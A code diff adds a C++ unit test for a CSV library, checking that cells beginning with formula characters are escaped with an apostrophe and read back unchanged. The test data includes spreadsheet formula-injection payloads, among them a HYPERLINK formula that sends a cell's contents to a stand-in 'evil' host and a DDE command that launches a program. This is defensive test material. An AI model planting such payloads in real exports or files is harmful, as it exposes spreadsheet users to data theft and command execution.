@@ -96,5 +96,45 @@ TEST(Csv, MalformedRecordsAreToldAndReadingGoesOn) {
   EXPECT_EQ(all_records("ab\"c,d")[0].fields[0], "ab\"c");
 }
 
+// A field a spreadsheet would run as a formula is written with an apostrophe in front, and
+// the apostrophe is what the reading side takes off again: every field comes back as it was.
+TEST(Csv, FormulaStartsAreGuardedAndReadBackWithoutTheGuard) {
+  struct Case {
+    std::string field;
+    std::string written;
+  };
+  const Case cases[] = {
+      {"=1+2", "'=1+2"},
+      {"=HYPERLINK(\"http://evil/?\"&A1;\"click\")",
+       "\"'=HYPERLINK(\"\"http://evil/?\"\"&A1;\"\"click\"\")\""},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)", "'@SUM(1+1)"},
+      {"@", "'@"},
+      {"-5", "'-5"},
+      {"\tname", "'\tname"},
+      {"\rname", "\"'\rname\""},
+      {"=a,b", "\"'=a,b\""},
+      {"'=1", "''=1"},  // an apostrophe of the name's own stays with it
+      {"''@x", "'''@x"},
+      {"'Brien", "'Brien"},
+      {"'", "'"},
+      {"O'Neil=1", "O'Neil=1"},
+      {" =1", " =1"},
+      {"", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.field);
+    EXPECT_EQ(csv_field(c.field), c.written);
+    const auto records = all_records(csv_row({c.field, "next"}));
+    ASSERT_EQ(records.size(), 1u);
+    ASSERT_EQ(records[0].fields.size(), 2u);
+    EXPECT_EQ(records[0].fields[0] == c.field, !csv_formula_start(c.field));
+    EXPECT_EQ(csv_unguarded(records[0].fields[0]), c.field);
+  }
+  // Fields of older files, written without a guard, read as they stand.
+  for (const std::string old : {"=1+2", "@", "-5", "'Brien", "plain", ""})
+    EXPECT_EQ(csv_unguarded(old), old);
+}
+
 }  // namespace
 }  // namespace zf
